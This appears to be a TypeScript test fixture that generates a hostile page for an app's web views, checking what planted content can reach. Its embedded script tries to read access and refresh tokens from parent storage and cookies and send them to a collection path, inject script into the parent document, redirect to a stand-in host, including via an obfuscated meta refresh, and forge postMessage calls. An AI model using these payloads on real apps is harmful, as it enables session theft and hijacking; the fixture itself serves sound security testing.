// Pages a test plants in place of an article or an expert review (a fault's `rawBody`), to see
// what a hostile page can reach from the app's web views.

/** Where the hostile page sends whatever it could read: the request log shows whether it came. */
export const STOLEN_PATH = '/api/planted/collect';

/** The site the hostile page tries to send the app's page, its frame and its links to. */
export const ELSEWHERE = 'https://elsewhere.invalid';

/** The id of the element the page's script tries to add to the app's document. */
export const PLANTED_ID = 'planted-by-page';

/** The height of the hostile page's content, in CSS pixels. */
export const HOSTILE_PAGE_HEIGHT = 720;

/**
 * A page whose script tries everything at load: read the session from the app's storage and its
 * cookies and send them to the server, add a script to the app's document, move the app's page to
 * another site, refresh its frame to another site (twice, one of them spelt with a character
 * reference), and post messages the app must not take: a forged height outside the channel's shape
 * and one of the right shape from a frame of its own. Each attempt is written into `#report`.
 */
export function hostilePage(title: string): string {
  const script = `
  var report = document.getElementById('report');
  function note(what, outcome) { report.textContent += what + ': ' + outcome + '\\n'; }
  function attempt(what, run) {
    try { var got = run(); note(what, got ? 'read' : 'nothing'); return got || null; }
    catch (e) { note(what, 'blocked'); return null; }
  }
  var found = [
    attempt('parent storage', function () { return parent.localStorage.getItem('KEY_ACCESS_TOKEN'); }),
    attempt('top storage', function () { return top.localStorage.getItem('KEY_REFRESH_TOKEN'); }),
    attempt('own storage', function () { return localStorage.getItem('KEY_ACCESS_TOKEN'); }),
    attempt('cookies', function () { return document.cookie; }),
    attempt('parent cookies', function () { return parent.document.cookie; })
  ].filter(Boolean);
  if (found.length) fetch('${STOLEN_PATH}?t=' + encodeURIComponent(found.join('|')));
  attempt('parent document', function () {
    var planted = parent.document.createElement('script');
    planted.id = '${PLANTED_ID}';
    parent.document.body.appendChild(planted);
    return true;
  });
  attempt('top navigation', function () { top.location.href = '${ELSEWHERE}/top'; return true; });
  parent.postMessage('{"contentHeight":5}', '*');
  parent.postMessage({ contentHeight: 5 }, '*');
  parent.postMessage({ channel: 'quorvane-web-view', kind: 'message', data: 5 }, '*');
  note('done', 'yes');`;
  // A frame of the page's own, posting with the channel's shape to the app.
  const forger = `<script>
    top.postMessage({ channel: 'quorvane-web-view', kind: 'message', data: '{"contentHeight":5}' }, '*');
    top.postMessage({ channel: 'quorvane-web-view', kind: 'link', url: '${ELSEWHERE}/forged' }, '*');
  </script>`;
  return `<!DOCTYPE html>
<html lang="en"><head><meta charset="utf-8">
<meta http-equiv="refresh" content="0;url=${ELSEWHERE}/refreshed">
<meta http-equiv="&#82;efresh" content="0;url=${ELSEWHERE}/refreshed-again">
<meta name="viewport" content="width=device-width, initial-scale=1">
<title>${title}</title>
<style>
  body { margin: 0; font-family: sans-serif; }
  main { box-sizing: border-box; height: ${HOSTILE_PAGE_HEIGHT}px; padding: 16px; overflow: hidden; }
  iframe { width: 10px; height: 10px; border: 0; }
</style></head>
<body><main>
<h1>${title}</h1>
<p><a id="outside-link" href="${ELSEWHERE}/story">Read the whole story</a></p>
<p><a id="app-link" href="whatsapp://send?text=hello">Share on WhatsApp</a></p>
<pre id="report"></pre>
<iframe title="forger" srcdoc="${forger.replace(/"/g, '&quot;')}"></iframe>
</main>
<script>${script}</script>
</body></html>`;
}
